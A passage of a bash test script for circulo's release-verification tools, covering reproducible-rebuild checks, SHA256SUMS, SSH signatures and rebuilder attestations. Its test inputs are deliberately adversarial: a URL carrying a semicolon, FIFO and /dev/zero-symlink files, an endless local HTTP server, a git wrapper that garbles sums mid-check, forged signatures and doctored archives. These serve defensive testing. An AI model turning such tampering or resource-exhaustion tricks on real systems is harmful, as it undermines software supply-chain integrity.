            expect_refused "^$check: $reason$" env TMPDIR="$scratch/tmp" timeout 60 "${command[@]}"
            ! grep -E 'making every file again|making the release root|SHA256SUMS' "$scratch/out" >/dev/null ||
                fail "$check went on: $(cat "$scratch/out")"
            [[ ! -e $scratch/made && -z $(ls -A "$scratch/tmp") ]] || fail "$check made files all the same"
        done
    done <<'GIVEN'
--archive ftp://deb.example.org/debian --security-archive http://deb.example.org/debian-security|--archive 'ftp://deb.example.org/debian' is no http://, https:// or file:// URL
--archive http://deb.example.org/debian --security-archive file:///srv/a;b|--security-archive 'file:///srv/a;b' is no http://, https:// or file:// URL
--security-archive https://deb.example.org/debian-security|--archive and --security-archive go together
--archive file:///srv/debian|--archive and --security-archive go together
GIVEN
    ;;
archives_bounded)
    # A given archive that would keep apt waiting, or fill memory, fails the
    # check at once, naming the URL and what it did, before any root is
    # made: a file:// archive whose InRelease is a FIFO, or a link, and a
    # server on 127.0.0.1 that sends without end.
    mkdir -p "$scratch/tmp" "$scratch/archive/debian/dists/bookworm" "$scratch/archive/debian-security"
    python3 -c '
import socket, sys
server = socket.create_server(("127.0.0.1", 0))
print(server.getsockname()[1], flush=True)
while True:
    connection, _ = server.accept()
    try:
        connection.recv(65536)
        connection.sendall(b"HTTP/1.0 200 OK\r\n\r\n")
        while True:
            connection.sendall(bytes(1 << 16))
    except OSError:
        connection.close()
' >"$scratch/port" &
    server=$!
    trap 'kill "$server"; rm -rf "$scratch"' EXIT
    for _ in {1..100}; do
        [[ ! -s $scratch/port ]] || break
        sleep 0.1
    done
    endless=http://127.0.0.1:$(cat "$scratch/port")
    inrelease=$scratch/archive/debian/dists/bookworm/InRelease
    while IFS='|' read -r make archive reason; do
        rm -f "$inrelease" && eval "$make"
        expect_refused "^verify-release.sh: cannot fetch $(escaped "$archive")/dists/bookworm/InRelease: $reason$" \
            env TMPDIR="$scratch/tmp" timeout 60 bash "$top/scripts/verify-release.sh" --archive "$archive" \
            --security-archive "file://$scratch/archive/debian-security" "$release"
        ! grep 'making the release root' "$scratch/out" >/dev/null || fail "the check went on: $(cat "$scratch/out")"
        [[ -z $(ls -A "$scratch/tmp") ]] || fail "the check left in TMPDIR: $(ls -A "$scratch/tmp")"
    done <<MADE
mkfifo "\$inrelease"|file://$scratch/archive/debian|it is a FIFO, not a regular file
ln -s /dev/zero "\$inrelease"|file://$scratch/archive/debian|it is a symbolic link
:|$endless/debian|it sent more than 10485760 bytes, more than the file can have
MADE
    ;;
download_read_once)
    # What becomes of the download once it is copied is not read: here its
    # SHA256SUMS is garbled as soon as the copy is there, and the check
    # goes on to refuse the doctored source archive it copied.
    folder=$(unpacked "$source_archive")
    echo 'echo installed' >"$folder/circulo-$version/install-me.sh"
    repack "$folder" "$source_archive" && reseal
    mkdir "$scratch/bin" "$scratch/tmp"
    cat >"$scratch/bin/git" <<GIT
#!/usr/bin/env bash
if compgen -G '$scratch/tmp/circulo-verify.*/download' >/dev/null; then
    echo garbled >'$release/SHA256SUMS'
fi
exec '$(command -v git)' "\$@"
GIT
    chmod +x "$scratch/bin/git"
    expect_refused "^verify-release.sh: DIFFERENT: circulo-$version.tar.gz is not the source archive of HEAD" \
        env PATH="$scratch/bin:$PATH" TMPDIR="$scratch/tmp" bash "$top/scripts/verify-release.sh" "$release"
    grep -x garbled "$release/SHA256SUMS" >/dev/null || fail "the download was not garbled: the case shows nothing"
    ;;
differences_told)
    # Each way a file made again may differ, and the byte where it first
    # does, told from sizes, sums and cmp alone.
    size=$(stat -c %s "$deb")
    while IFS='@' read -r first doctor; do
        cp "$deb" "$scratch/made"
        eval "$doctor"
        python3 -B -c 'import sys; sys.path.insert(0, sys.argv[1]); import common
print("\n".join(common.how_files_differ(*sys.argv[2:])))' "$top/release" "$deb" "$scratch/made" >"$scratch/out"
        made_size=$(stat -c %s "$scratch/made")
        for told in "$size bytes downloaded, $made_size made again; the first that differs is byte $((first))" \
            "  downloaded: $size bytes, SHA-256 $(sha256sum <"$deb" | cut -d' ' -f1)" \
            "  made again: $made_size bytes, SHA-256 $(sha256sum <"$scratch/made" | cut -d' ' -f1)"; do
            grep -Fx -e "$told" "$scratch/out" >/dev/null || fail "not told '$told': $(cat "$scratch/out")"
        done
    done <<'DOCTORED'
100@printf '\377' | dd of="$scratch/made" bs=1 seek=99 conv=notrunc status=none
1001@truncate -s 1000 "$scratch/made"
size + 1@echo >>"$scratch/made"
DOCTORED
    ;;
verify_different)
    # A program's archive packed again, its contents the same, and resealed:
    # made again, it differs, and the check says how, and of no other file
    # but those that seal it. The release root, whose own checks are the
    # other cases', is one that makes the release given, in a clone of
    # HEAD, whose source archive is the release's.
    stand_in_clone "$scratch/clone"
    gzip -dc "$archive" | gzip -1n >"$scratch/repacked" && mv "$scratch/repacked" "$archive"
    reseal
    size=$(stat -c %s "$archive")
    expect_refused "^verify-release.sh: the release is not made again byte for byte" \
        bash "$scratch/clone/scripts/verify-release.sh" "$release"
    grep -E "^DIFFERENT: ${archive##*/}: $size bytes downloaded, [0-9]+ made again; the first that differs is byte [0-9]+\$" \
        "$scratch/out" >/dev/null || fail "the check did not say how ${archive##*/} differs: $(cat "$scratch/out")"
    for name in "circulo-$version-aarch64-linux.tar.gz" "circulo_${version}_amd64.deb" "circulo-$version.tar.gz"; do
        grep -Fx "same: $name" "$scratch/out" >/dev/null || fail "$name is not the same: $(cat "$scratch/out")"
    done
    log=$(sed -n 's/.*how each file differs is in \(.*\)$/\1/p' "$scratch/out")
    grep -Fx "  downloaded: $size bytes, SHA-256 $(sha256sum <"$archive" | cut -d' ' -f1)" "$log" >/dev/null ||
        fail "the log does not tell the file's size and SHA-256: $(grep -A3 DIFFERENT "$log")"
    rm -f "$log"
    ;;
signatures)
    # A release signed with the maintainer's key passes, naming who signed;
    # each forgery, whose files all match its SHA256SUMS, is refused for
    # its own reason, as is a file that does not match. sign-release.sh
    # signs as the allowed signers of its clone allow.
    throwaway_keys
    allowed=$scratch/keys/allowed_signers
    check_signatures=(bash "$top/scripts/check-signatures.sh" --allowed-signers "$allowed")
    stand_in_clone "$scratch/clone"
    cp "$allowed" "$scratch/clone/packaging/allowed_signers"
    sign_release=(bash "$scratch/clone/scripts/sign-release.sh" --key "$scratch/keys/maintainer")
    expect_pass "${sign_release[@]}" "$release"
    expect_pass verified "$allowed" maintainer@example.org circulo-release "$release/SHA256SUMS.sig" "$release/SHA256SUMS"
    # Checked from another folder, the allowed signers given by a path
    # relative to it.
    mkdir "$scratch/elsewhere"
    expect_pass env -C "$scratch/elsewhere" bash "$top/scripts/check-signatures.sh" --allowed-signers \
        ../keys/allowed_signers ../release
    grep -E "^SHA256SUMS\.sig: a good signature of release $version's SHA256SUMS by maintainer@example\.org, " \
        "$scratch/out" >/dev/null || fail "the check did not name the signer: $(cat "$scratch/out")"
    # Run outside a clone (as from the source archive), it says where it
    # must run.
    mkdir "$scratch/unpacked" && cp -R "$top/scripts" "$top/release" "$scratch/unpacked/"
    expect_refused "^check-signatures.sh: $scratch/unpacked is no clone of circulo's repository, where the release's plan is read" \
        env GIT_CEILING_DIRECTORIES="$scratch" bash "$scratch/unpacked/scripts/check-signatures.sh" --allowed-signers "$allowed" "$release"
    # The allowed signers kept in the release's folder: the check says
    # which file is not the release's, and what to do.
    cp "$allowed" "$release/"
    expect_refused "^check-signatures.sh: $release holds other files than release $version's .*move each file marked > out of the folder" \
        "${check_signatures[@]}" "$release"
    grep -Fx '> allowed_signers' "$scratch/out" >/dev/null || fail "the file is not named: $(cat "$scratch/out")"
    rm "$release/allowed_signers"
    # The sums' check takes the signature beside the release's files.
    expect_pass python3 -B "$top/release" sums --published "$release"
    # A signature there already is kept, unless told; a folder that is no
    # release is not signed, nor is a release with a key that the allowed
    # signers do not allow to sign it.
    cp "$release/SHA256SUMS.sig" "$scratch/first.sig"
    expect_refused "^sign-release.sh: $release/SHA256SUMS.sig is there already: give --replace" \
        "${sign_release[@]}" "$release"
    touch "$release/zz-extra"
    expect_refused '^> zz-extra$' "${sign_release[@]}" --replace "$release"
    rm "$release/zz-extra"
    for who in stranger rebuilder; do
        expect_refused "^sign-release.sh: $scratch/keys/$who is no key that packaging/allowed_signers allows to sign release $version .*nothing is written" \
            bash "$scratch/clone/scripts/sign-release.sh" --key "$scratch/keys/$who" --replace "$release"
    done
    cmp "$scratch/first.sig" "$release/SHA256SUMS.sig" >/dev/null || fail "sign-release.sh wrote over the signature"
    echo >"$release/SHA256SUMS.sig"
    expect_pass "${sign_release[@]}" --replace "$release"
    cmp "$scratch/first.sig" "$release/SHA256SUMS.sig" >/dev/null || fail "--replace did not sign anew"
    # Each forgery: how it is signed and doctored, and why it is refused.
    while IFS='|' read -r forge reason; do
        rm -rf "$release" && cp -R "$given" "$release"
        eval "$forge"
        expect_pass python3 -B "$top/release" sums "$release"
        expect_refused "^check-signatures.sh: SHA256SUMS.sig is refused: $reason" "${check_signatures[@]}" "$release"
    done <<'FORGED'
signed_by maintainer circulo-release "$release/SHA256SUMS" "$release/SHA256SUMS.sig"; echo >>"$archive"; reseal|it is no signature of this SHA256SUMS, which was changed after it was signed$
signed_by stranger circulo-release "$release/SHA256SUMS" "$release/SHA256SUMS.sig"|its key is none that .*/allowed_signers allows as of the release's commit time, .*No principal matched
signed_by maintainer git "$release/SHA256SUMS" "$release/SHA256SUMS.sig"|it is signed by maintainer@example.org in the namespace git \(a git signature, of a tag or commit\), not circulo-release$
signed_by rebuilder circulo-release "$release/SHA256SUMS" "$release/SHA256SUMS.sig"|it is signed by rebuilder@example.org, whom .*/allowed_signers does not allow to sign a release .*not permitted
FORGED
    # The release's own commit time (the repository's, which its
    # .buildinfo gives too) is the time that the maintainer's key is
    # checked as of: a key replaced since keeps it good, one added since
    # does not.
    epoch=$(sed -n 's/^ SOURCE_DATE_EPOCH="\([0-9]*\)"$/\1/p' "$buildinfo")
    rm -rf "$release" && cp -R "$given" "$release"
    signed_by maintainer circulo-release "$release/SHA256SUMS" "$release/SHA256SUMS.sig"
    sed "s/^maintainer@example.org namespaces=\"[^\"]*\"/&,valid-before=\"$(date -u -d "@$epoch" +%Y%m%d%H%M%SZ)\"/" \
        "$allowed" >"$scratch/replaced"
    expect_pass bash "$top/scripts/check-signatures.sh" --allowed-signers "$scratch/replaced" "$release"
    sed "s/^maintainer@example.org namespaces=\"[^\"]*\"/&,valid-after=\"$(date -u -d "@$((epoch + 1))" +%Y%m%d%H%M%SZ)\"/" \
        "$allowed" >"$scratch/added"
    expect_refused "^check-signatures.sh: SHA256SUMS.sig is refused: its key is none that .* allows as of the release's commit time, $(date -u -d "@$epoch" '+%Y-%m-%d %H:%M:%S') UTC .*not yet valid" \
        bash "$top/scripts/check-signatures.sh" --allowed-signers "$scratch/added" "$release"
    # A file changed after signing, SHA256SUMS left as it was.
    echo >>"$archive"
    expect_refused "^check-signatures.sh: a file in $release does not match SHA256SUMS" \
        "${check_signatures[@]}" "$release"
    # Without ssh-keygen, each says so before it reads anything.
    no_ssh_keygen
    for check in "check-signatures.sh --allowed-signers $allowed" "sign-release.sh --key $scratch/keys/maintainer"; do
        read -ra check <<<"$check"
        expect_refused "^${check[0]}: not found: ssh-keygen \(Debian package openssh-client\)$" \
            env PATH="$scratch/bin" "$BASH" "$top/scripts/${check[0]}" "${check[@]:1}" "$release"
    done
    # Allowed signers with no key that may sign a release; the
    # repository's, until a maintainer adds theirs.
    grep rebuilder "$allowed" >"$scratch/rebuilders"
    expect_refused "^check-signatures.sh: $scratch/rebuilders allows no key to sign a release" \
        bash "$top/scripts/check-signatures.sh" --allowed-signers "$scratch/rebuilders" "$release"
    if ! grep -v '^#' "$top/packaging/allowed_signers" | grep -q .; then
        expect_refused '^check-signatures.sh: no maintainer key has been added to packaging/allowed_signers yet' \
            bash "$top/scripts/check-signatures.sh" "$release"
    fi
    ;;
verify_attest)
    # A rebuilder's attestation is written only once every file is made
    # again byte for byte (by a stand-in for the release root that makes
    # the release given, in a clone of HEAD whose allowed signers are the
    # throwaway keys'), and check-signatures.sh names it. A name that is
    # not the key's is refused before anything is made; a failed
    # verification writes none.
    throwaway_keys
    clone=$scratch/clone
    stand_in_clone "$clone"
    cp "$scratch/keys/allowed_signers" "$clone/packaging/allowed_signers"
    signed_by maintainer circulo-release "$release/SHA256SUMS" "$release/SHA256SUMS.sig"
    attest=(bash "$clone/scripts/verify-release.sh" --attest "$scratch/keys/rebuilder")
    attestation=$clone/attestations/$version/rebuilder@example.org.sig
    no_ssh_keygen
    expect_refused '^verify-release.sh: not found: ssh-keygen \(Debian package openssh-client\)$' \
        env PATH="$scratch/bin" "$BASH" "${attest[@]:1}" rebuilder@example.org "$release"
    # Each name, the change to the clone's allowed signers (BOUND a second
    # after the release's commit time), and why it is refused.
    epoch=$(sed -n 's/^ SOURCE_DATE_EPOCH="\([0-9]*\)"$/\1/p' "$buildinfo")
    while IFS='|' read -r name change reason; do
        sed "${change//BOUND/$(date -u -d "@$((epoch + 1))" +%Y%m%d%H%M%SZ)}" "$scratch/keys/allowed_signers" \
            >"$clone/packaging/allowed_signers"
        expect_refused "^verify-release.sh: $reason" "${attest[@]}" "$name" "$release"
        ! grep 'making every file again' "$scratch/out" >/dev/null || fail "the check went on: $(cat "$scratch/out")"
    done <<'NAMES'
maintainer@example.org||packaging/allowed_signers does not allow .*/rebuilder's key to sign as maintainer@example\.org in the namespace circulo-rebuilt .*Add there first a line of its own: maintainer@example\.org namespaces="circulo-rebuilt" and the key's public key
stranger@example.org||packaging/allowed_signers does not allow .*/rebuilder's key to sign as stranger@example\.org
../rebuilder@example.org||\.\./rebuilder@example\.org is no principal that an attestation can be named by$
rebuilder@example.org|s/"circulo-rebuilt"/&,valid-after="BOUND"/|packaging/allowed_signers does not allow .* as of the release's commit time, .*not yet valid
rebuilder@example.org|s/"circulo-rebuilt"/"circulo-r*"/|packaging/allowed_signers, line 2, lets its key sign both a release \(circulo-release\) and a rebuilder's attestation
NAMES
    cp "$scratch/keys/allowed_signers" "$clone/packaging/allowed_signers"
    # A program's archive packed again, its contents the same, and resealed.
    cp -R "$release" "$scratch/different"
    gzip -dc "$archive" | gzip -1n >"$scratch/different/${archive##*/}"
    python3 "$top/release/tests/reseal.py" "$scratch/different"
    expect_refused "^verify-release.sh: the release is not made again byte for byte" \
        "${attest[@]}" rebuilder@example.org "$scratch/different"
    rm -f "$(sed -n 's/.*how each file differs is in \(.*\)$/\1/p' "$scratch/out")"
    [[ ! -e $clone/attestations ]] || fail "a failed verification wrote $(find "$clone/attestations")"
    expect_pass "${attest[@]}" rebuilder@example.org "$release"
    grep -Fx "verify-release.sh: attested in attestations/$version/rebuilder@example.org.sig: propose it as a change to circulo's repository" \
        "$scratch/out" >/dev/null || fail "the check did not say where it attested: $(cat "$scratch/out")"
    expect_pass verified "$scratch/keys/allowed_signers" rebuilder@example.org circulo-rebuilt "$attestation" \
        "$release/SHA256SUMS"
    expect_refused "^verify-release.sh: $attestation is there already" "${attest[@]}" rebuilder@example.org "$release"
    ! grep 'making every file again' "$scratch/out" >/dev/null || fail "the check went on: $(cat "$scratch/out")"
    # Beside it, a stranger's signature in a rebuilder's name, which is not
    # counted.
    signed_by stranger circulo-rebuilt "$release/SHA256SUMS" "$clone/attestations/$version/maintainer@example.org.sig"
    expect_pass bash "$clone/scripts/check-signatures.sh" "$release"
    for told in "attested by rebuilder@example.org: made again byte for byte (attestations/$version/rebuilder@example.org.sig)" \
        "check-signatures.sh: release $version is signed by maintainer@example.org, and attested by 1 rebuilder of those this repository has (each key counted once, and never the release's own)"; do
        grep -Fx "$told" "$scratch/out" >/dev/null || fail "not told '$told': $(cat "$scratch/out")"
    done
    grep -E "^not counted: attestations/$version/maintainer@example\.org\.sig: no good circulo-rebuilt signature" \
        "$scratch/out" >/dev/null || fail "the stranger's attestation was not refused: $(cat "$scratch/out")"
    ;;
*)
    echo "release_test.sh: no case '$case_name'" >&2
    exit 2
    ;;
esac
